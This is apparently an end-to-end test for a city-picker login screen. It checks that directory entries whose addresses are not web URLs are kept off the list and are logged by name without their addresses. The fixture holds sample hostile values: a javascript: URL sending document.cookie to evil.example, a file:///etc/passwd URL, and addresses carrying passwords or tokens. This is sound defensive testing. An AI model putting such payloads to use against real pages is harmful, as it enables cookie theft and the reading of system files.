import { ANA } from './demoAccounts';
import { appTest } from './harness';

// A directory that lists cities whose addresses are no web service: they never reach the
// picker, the log names them without their addresses, and the good city still logs in.

const BUSCA = 'Digite o nome do município...';

const RUINS: Record<string, string> = {
  SCRIPTOLANDIA: 'javascript:fetch("//evil.example/?c="+document.cookie)',
  ARQUIVOPOLIS: 'file:///etc/passwd?senha=1',
  OFFLINEIRA: 'data:application/json,{"token":"t","usuario":"{}"}',
  RELATIVINA: '/quarelandia?senha=segredo',
};

describe('city addresses from the directory', () => {
  appTest(
    'only absolute http(s) addresses are offered, and the others are logged by name',
    async (app) => {
      app.answer({
        match: 'cidades/index.php',
        body: JSON.stringify({ ...RUINS, QUARELANDIA: `${app.demoUrl}/quarelandia` }),
      });
      const page = await app.openLogin();

      await page.getByPlaceholder('Cidade').click();
      for (const nome of Object.keys(RUINS)) {
        await page.getByPlaceholder(BUSCA).fill(nome.slice(0, 5).toLowerCase());
        expect(
          await page.getByRole('button', { name: new RegExp(nome.slice(0, 5), 'i') }).count(),
        ).toBe(0);
      }
      await page.getByText('CONFIRMAR').click();
      // Until its fade ends the picker keeps the focus inside it, and a field filled then
      // would lose its text to the picker's search box.
      await page.locator('[aria-modal]').waitFor({ state: 'detached' });

      const linhas = app.consoleLines.filter((linha) => linha.startsWith('Cidade ignorada'));
      expect(linhas).toHaveLength(Object.keys(RUINS).length);
      Object.keys(RUINS).forEach((nome, i) => expect(linhas[i]).toContain(nome));
      expect(linhas.join('\n')).not.toMatch(/senha|cookie|token|passwd/);

      // The city with a real address is there, with the first id, and its login works.
      await app.login(page, ANA);
      await page.getByText('Língua Portuguesa', { exact: true }).first().waitFor();
    },
  );
});
